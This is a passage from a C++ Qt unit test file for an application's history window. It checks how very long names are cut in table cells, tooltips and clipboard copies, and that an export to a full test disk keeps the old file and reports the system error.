        users->setSelection(1, 0, 1, 0);
        s.window.mnuCopy->trigger();
        // The exact length shows that the name is copied from the data and not from the painted
        // text, and that a single cell gets no tab or line end after it.
        QCOMPARE(QGuiApplication::clipboard()->text().size(), 900000);

        s.window.mnuHistory->trigger();
        frmHistory* history = s.window.historyWindow();
        QVERIFY(history);
        const QModelIndex first = history->usersModel->index(0, 0);
        QCOMPARE(history->usersModel->data(first, Qt::DisplayRole).toString().size(), 501);
        const QStringList files = {history->filesModel->data(history->filesModel->index(0, 0), Qt::DisplayRole).toString(),
                                   history->filesModel->data(history->filesModel->index(1, 0), Qt::DisplayRole).toString()};
        // Finds the long name's row by its length instead of assuming an order: "a.avi" has 5
        // characters, so more than 10 can only be the other file. Its cell is cut at 501
        // characters and its tooltip at 2001.
        const QModelIndex long_file = history->filesModel->index(files[0].size() > 10 ? 0 : 1, 0);
        QCOMPARE(history->filesModel->data(long_file, Qt::DisplayRole).toString().size(), 501);
        QCOMPARE(history->filesModel->data(long_file, Qt::ToolTipRole).toString().size(), 2001);
        history->tblUsers->selectRow(0);
        history->mnuCopyUsers->trigger();
        QVERIFY(QGuiApplication::clipboard()->text().startsWith(QString::fromStdString(name) + u'\t'));
    }

    // An export to a full disk leaves the old file as it was and says why.
    void exportToAFullDiskKeepsTheOldFileAndSaysWhy()
    {
        const brimwold::testing::SmallFileSystem disk(16);
        // Without the mounted file system there is no disk to fill, so the test is skipped rather
        // than failed.
        if (!disk.mounted()) QSKIP("a small file system is mounted only when the tests run as root");
        QVERIFY(main_->show_and_generate());
        openHistory();
        const std::filesystem::path file = disk.path() / "users.csv";
        // The old file is written while there is still room. The temporary stream closes at the
        // end of the statement, so the text is on the disk before the filler takes the rest.
        std::ofstream(file) << "last week's users";
        {
            std::ofstream filler(disk.path() / "filler", std::ios::binary);
            const std::string block(1024, 'x');
            for (int i = 0; i < 64 && filler.write(block.data(), static_cast<std::streamsize>(block.size())); ++i) {
                // Flushing each block makes a full disk show at once: the failed flush marks the
                // stream as bad, and the next write ends the loop. Left in the buffer, the data
                // would hide the failure until later.
                filler.flush();
            }
        }
        const QString path = QString::fromStdString(file.string());
        h()->setSaveChooser([&](QWidget*, const QString&) { return path; });
        QString shown;
        // Queued before the click because the error box is modal and holds up mouseClick until it
        // is closed. The timer runs in the box's own event loop, notes the text and accepts it. If
        // no box is up, the text stays empty and the comparison fails.
        QTimer::singleShot(0, [&] {
            auto* box = qobject_cast<QMessageBox*>(QApplication::activeModalWidget());
            if (!box) return;
            shown = box->text();
            box->accept();
        });
        QTest::mouseClick(h()->cmdExportUsers, Qt::LeftButton);
        // The reason is built from the same system error instead of a fixed wording, since its
        // text depends on the platform.
        QCOMPARE(shown, QString("Could not write %1: %2")
                            .arg(path, QString::fromStdString(std::make_error_code(std::errc::no_space_on_device).message())));
        QCOMPARE(read_file(path), QString("last week's users"));
    }
};

QTEST_MAIN(HistoryWindowTest)
#include "history_window_test.moc"
